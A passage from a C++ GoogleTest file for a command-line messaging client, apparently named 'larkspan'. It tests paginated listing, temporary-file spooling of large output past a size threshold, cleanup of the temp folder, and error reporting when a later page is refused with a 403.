  // The fatal ASSERT macros work only in functions that return void, so the failure is recorded
  // this way and an empty id is returned. The caller goes on with that id, and the checks after it
  // may fail as well.
  ADD_FAILURE() << "no thread has more than " << atLeast << " messages";
  return "";
}

// The three walks, each of at least three pages, and the path their pages are fetched from.
struct Walk {
  std::vector<std::string> args;
  std::string path;
};
std::vector<Walk> walks(Inbox& in) {
  // More than four messages at a limit of 2 give at least three pages: five are split into 2, 2
  // and 1. The test that refuses the third page depends on this.
  std::string thread = busyThread(in, 4);
  std::string escaped;
  // The gateway logs the path in its escaped form, so the '#' of the id has to be written as %23
  // here. No other character is escaped.
  for (char c : thread) escaped += c == '#' ? std::string("%23") : std::string(1, c);
  return {
      {{"messages", "list", "--all", "--limit", "7"}, "/v1/messages"},
      {{"conversations", "list", "--all", "--limit", "3"}, "/v1/conversations"},
      {{"conversations", "get", thread, "--all", "--limit", "2"}, "/v1/conversations/" + escaped}};
}

// The table, JSON, YAML and quiet forms, as flags to append to a command. The empty entry is the
// default, the table.
const std::vector<std::vector<std::string>> kForms = {{}, {"-o", "json"}, {"-o", "yaml"}, {"-q"}};

// A run with extra variables: the spool's threshold, its folder.
RunResult runWith(Inbox& in, std::vector<std::string> args, const std::vector<std::string>& form,
                  const std::map<std::string, std::string>& env) {
  args.insert(args.end(), form.begin(), form.end());
  // A copy, so the extra variables apply to this run only. A name that is already set is replaced.
  RunOptions opts = in.cli.opts;
  for (const auto& [name, value] : env) opts.env[name] = value;
  return testsupport::larkspan(args, opts);
}

using testsupport::joined;

// Past the threshold the output goes through a temporary file, and it comes out byte for byte
// as it does from memory; the file leaves nothing behind in the folder.
TEST(Walks, SpooledOutputIsTheOutputHeldInMemory) {
  Inbox in;
  TempDir tmp;
  for (const auto& walk : walks(in)) {
    for (const auto& form : kForms) {
      std::string name = joined(walk.args) + " " + joined(form);
      // This run leaves the spool threshold at its default and serves as the reference for the two
      // runs below. It gets the same temporary folder, so nothing but the threshold differs.
      RunResult memory = runWith(in, walk.args, form, {{"TMPDIR", tmp.path()}});
      ASSERT_EQ(memory.exitCode, 0) << name << ": " << memory.err;
      // A quiet get prints a single id, however long the thread is, so it cannot reach the size
      // asked for below.
      const bool onlyAnID = walk.args[1] == "get" && form == std::vector<std::string>{"-q"};
      if (!onlyAnID) {
        // Makes sure that the threshold of 1000 used below is really crossed. A shorter output
        // would stay in memory there and the comparison would say nothing about the file.
        EXPECT_GT(memory.out.size(), 1000u) << name;
      }
      for (const char* threshold : {"0", "1000"}) {
        auto spooled = runWith(in, walk.args, form,
                               {{"LARKSPAN_SPOOL_BYTES", threshold}, {"TMPDIR", tmp.path()}});
        EXPECT_EQ(spooled.exitCode, 0) << name << " @" << threshold << ": " << spooled.err;
        // A plain comparison inside EXPECT_TRUE keeps two large outputs out of the failure
        // message.
        EXPECT_TRUE(spooled.out == memory.out) << name << " @" << threshold;
        EXPECT_EQ(spooled.err, memory.err) << name << " @" << threshold;
        EXPECT_TRUE(std::filesystem::is_empty(tmp.path())) << name;
      }
    }
  }
}

// The threshold decides where the output waits: below it a folder that cannot take the file
// does not matter; past it the walk fails with nothing printed.
TEST(Walks, AFolderThatCannotTakeTheSpoolFailsOnlyPastTheThreshold) {
  Inbox in;
  TempDir tmp;
  const std::string missing = tmp.path() + "/missing";
  std::vector<std::string> args = {"messages", "list", "--all", "--limit", "50"};
  // With the default threshold the missing folder is never needed, so the walk succeeds. The next
  // run differs only in a threshold of 100 bytes, which this list passes.
  EXPECT_EQ(runWith(in, args, {}, {{"TMPDIR", missing}}).exitCode, 0);
  auto r = runWith(in, args, {}, {{"TMPDIR", missing}, {"LARKSPAN_SPOOL_BYTES", "100"}});
  EXPECT_EQ(r.exitCode, 1);
  EXPECT_EQ(r.out, "");
  EXPECT_EQ(r.err, "error: cannot hold the output in a temporary file in \"" + missing +
                       "\": create: No such file or directory\n");
}

// A later page that fails ends the walk with nothing on standard output, however much of the
// output had already gone to the temporary file.
TEST(Walks, AFailingLaterPagePrintsNothingEvenPastTheSpoolThreshold) {
  Inbox in;
  TempDir tmp;
  for (const auto& walk : walks(in)) {
    for (const auto& form : kForms) {
      std::string name = joined(walk.args) + " " + joined(form);
      in.gw.clearRequests();
      // Two pages as the gateway has them, then a refusal of the third.
      in.gw.queueFault(json::array({{{"method", "GET"}, {"path", walk.path}},
                                    {{"method", "GET"}, {"path", walk.path}},
                                    {{"method", "GET"}, {"path", walk.path}, {"status", 403}}}));
      auto r =
          runWith(in, walk.args, form, {{"LARKSPAN_SPOOL_BYTES", "100"}, {"TMPDIR", tmp.path()}});
      EXPECT_EQ(r.exitCode, 3) << name << ": " << r.err;
      EXPECT_EQ(r.out, "") << name;
      // The form chosen for the output also decides that of the error report: only -o json gets a
      // JSON report, the YAML form gets the plain text one.
      const bool jsonReport = form == std::vector<std::string>{"-o", "json"};
      EXPECT_TRUE(r.err.starts_with(jsonReport ? "{\"error\":{\"code\":\"forbidden\""
                                               : "error: forbidden: "))
          << name << ": " << r.err;
      // Exactly three requests: the refused page is neither asked for again nor skipped.
      EXPECT_EQ(in.requestsTo(walk.path).size(), 3u) << name;
      // The temporary file has to be gone after a failed walk too, not only after one whose output
      // was printed.
      EXPECT_TRUE(std::filesystem::is_empty(tmp.path())) << name;
    }
  }
}

}  // namespace
